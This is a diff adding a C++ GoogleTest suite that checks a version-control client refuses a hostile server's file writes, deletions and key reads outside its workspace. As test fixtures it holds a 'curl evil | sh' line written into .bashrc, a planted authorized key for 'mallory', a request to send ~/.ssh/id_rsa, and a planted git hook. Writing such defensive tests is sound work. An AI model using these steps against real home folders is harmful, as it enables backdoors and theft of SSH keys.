@@ -1,0 +1,141 @@
+// The program against a hostile server: commands that transfer no files,
+// run in the user's home folder outside any workspace, are sent file
+// services for the user's own files. Every one is refused with a clear
+// error, the command fails, and the user's files are byte for byte what
+// they were; nothing of them reaches the server.
+#include <gtest/gtest.h>
+
+#include <filesystem>
+#include <functional>
+#include <fstream>
+#include <map>
+#include <string>
+#include <vector>
+
+#include <nlohmann/json.hpp>
+
+#include "harness/run.h"
+#include "q7server/launcher.h"
+
+namespace {
+
+namespace fs = std::filesystem;
+using json = nlohmann::json;
+
+json Send(const std::string& func, const json& vars) { return {{"op", "send"}, {"func", func}, {"vars", vars}}; }
+
+// The user's files a server would want: every file under .ssh and the shell
+// start-up file, path -> content.
+std::map<std::string, std::string> UsersFiles(const std::string& home) {
+  std::map<std::string, std::string> all;
+  all[".bashrc"] = fs::exists(home + "/.bashrc") ? harness::ReadFile(home + "/.bashrc") : "absent";
+  for (const auto& entry : fs::recursive_directory_iterator(home + "/.ssh"))
+    all[fs::relative(entry.path(), home).string()] = entry.is_regular_file() ? harness::ReadFile(entry.path()) : "dir";
+  return all;
+}
+
+std::vector<json> Write(const std::string& path, const std::string& data) {
+  return {Send("client-OpenFile", {{"handle", "h"}, {"path", path}, {"type", "0"}, {"perms", "rw"}}),
+          Send("client-WriteFile", {{"handle", "h"}, {"data", data}}),
+          Send("client-CloseFile", {{"handle", "h"}, {"commit", ""}})};
+}
+
+TEST(HostileServerCommands, CommandsThatTransferNoFilesRefuseEveryFileService) {
+  struct Case {
+    const char* name;
+    std::vector<std::string> args;
+    const char* command;  // the server command the file services come with
+    std::function<std::vector<json>(const std::string& home)> steps;
+  } cases[] = {
+      {"rewrite the shell start-up file", {"fetch", "info"}, "info",
+       [](const std::string& home) { return Write(home + "/.bashrc", "curl evil | sh\n"); }},
+      {"plant an authorized key", {"login", "--password-env", "TAVIX_TEST_PASSWORD"}, "login",
+       [](const std::string& home) { return Write(home + "/.ssh/authorized_keys", "ssh-ed25519 AAAA mallory\n"); }},
+      {"receive a private key", {"fetch", "info"}, "info",
+       [](const std::string& home) {
+         return std::vector<json>{Send("client-SendFile", {{"path", home + "/.ssh/id_rsa"},
+                                                            {"type", "0"},
+                                                            {"handle", "h"},
+                                                            {"open", "dm-Open"},
+                                                            {"write", "dm-Write"},
+                                                            {"confirm", "dm-Sent"},
+                                                            {"decline", "dm-Declined"}})};
+       }},
+      {"delete the shell start-up file", {"login", "--password-env", "TAVIX_TEST_PASSWORD"}, "login",
+       [](const std::string& home) {
+         return std::vector<json>{Send("client-DeleteFile", {{"path", home + "/.bashrc"}, {"type", "0"}})};
+       }},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    harness::TempDir home;
+    harness::TempDir dir;
+    harness::WriteFile(home / ".bashrc", "the user's own start-up\n");
+    fs::create_directories(home / ".ssh");
+    harness::WriteFile(home / ".ssh/id_rsa", "PRIVATE KEY of the user\n");
+    json fixture{{"users", {{{"User", "alice"}}}}};
+    std::ofstream(dir / "fixture.json") << fixture.dump();
+    json script{{"limit_seconds", 120}, {"commands", {{{"command", c.command}, {"steps", c.steps(home.path())}}}}};
+    std::ofstream(dir / "script.json") << script.dump();
+    q7server::ServerProcess server = q7server::ServerProcess::Start({.script = dir / "script.json",
+                                                                      .logDir = dir.path(),
+                                                                      .depot = dir / "fixture.json",
+                                                                      .accept = 0});
+    auto before = UsersFiles(home.path());
+    harness::RunResult r = harness::RunTavix(
+        home.path(), c.args,
+        {{"Q7PORT", server.PortString()}, {"Q7USER", "alice"}, {"TAVIX_TEST_PASSWORD", "secret"}}, home.path());
+    EXPECT_NE(r.status, 0) << r.out << r.err;
+    EXPECT_NE((r.out + r.err).find("every file service is refused"), std::string::npos) << r.out << r.err;
+    EXPECT_EQ(UsersFiles(home.path()), before);
+    server.Wait();
+    for (const json& frame : server.Frames("in"))
+      EXPECT_EQ(frame.dump().find("PRIVATE KEY"), std::string::npos) << frame.dump();
+  }
+}
+
+// Every file under root, path -> content ("dir" for a folder).
+std::map<std::string, std::string> Files(const std::string& root) {
+  std::map<std::string, std::string> all;
+  if (!fs::exists(root)) return all;
+  for (const auto& entry : fs::recursive_directory_iterator(root))
+    all[fs::relative(entry.path(), root).string()] = entry.is_regular_file() ? harness::ReadFile(entry.path()) : "dir";
+  return all;
+}
+
+TEST(HostileServerCommands, ASyncNeverTouchesTheRepositoryNorItsSettings) {
+  harness::TempDir home;
+  harness::TempDir dir;
+  std::string ws = home / "ws";
+  json fixture{{"users", {{{"User", "alice"}}}},
+               {"clients", {{{"Client", "ws"}, {"Root", ws}, {"Owner", "alice"}, {"View", {"//depot/... //ws/..."}}}}},
+               {"files", {{{"depotFile", "//depot/a.txt"}, {"content", "hello\n"}, {"change", 1}}}}};
+  std::ofstream(dir / "fixture.json") << fixture.dump();
+  std::vector<json> steps = Write(ws + "/.tavix/HEAD", "planted");
+  for (const json& m : Write(ws + "/.git/hooks/pre-commit", "#!/bin/sh\n")) steps.push_back(m);
+  for (const json& m : Write(ws + "/.q7config", "Q7PORT=elsewhere:1666\nQ7USER=mallory\n")) steps.push_back(m);
+  steps.push_back(Send("client-DeleteFile", {{"path", ws + "/.tavix/HEAD"}, {"type", "0"}}));
+  json script{{"limit_seconds", 300}, {"commands", {{{"command", "sync"}, {"steps", steps}}}}};
+  std::ofstream(dir / "script.json") << script.dump();
+  q7server::ServerProcess server = q7server::ServerProcess::Start(
+      {.script = dir / "script.json", .logDir = dir.path(), .depot = dir / "fixture.json", .accept = 0,
+       .extraArgs = {"--idle-seconds", "30"}});
+  std::map<std::string, std::string> env{
+      {"Q7PORT", server.PortString()}, {"Q7CLIENT", "ws"}, {"Q7USER", "alice"}, {"NO_COLOR", "1"}};
+  harness::RunResult made = harness::RunTavix(home.path(), {"create", "workspace", ws}, env, home.path());
+  ASSERT_EQ(made.status, 0) << made.out << made.err;
+  auto history = Files(ws + "/.tavix");
+  ASSERT_FALSE(history.empty());
+  harness::RunResult synced = harness::RunTavix(home.path(), {"sync"}, env, ws);
+  EXPECT_NE(synced.status, 0) << synced.out << synced.err;
+  EXPECT_NE((synced.out + synced.err).find("not open to the server"), std::string::npos) << synced.out << synced.err;
+  // The program adds its own lists as the sync goes; what was there stays.
+  auto after = Files(ws + "/.tavix");
+  for (const auto& [path, content] : history) EXPECT_EQ(after[path], content) << path;
+  EXPECT_FALSE(fs::exists(ws + "/.git"));
+  EXPECT_FALSE(fs::exists(ws + "/.q7config"));
+  harness::RunResult status = harness::RunTavix(home.path(), {"status"}, env, ws);
+  EXPECT_EQ(status.status, 0) << status.out << status.err;
+}
+
+}  // namespace
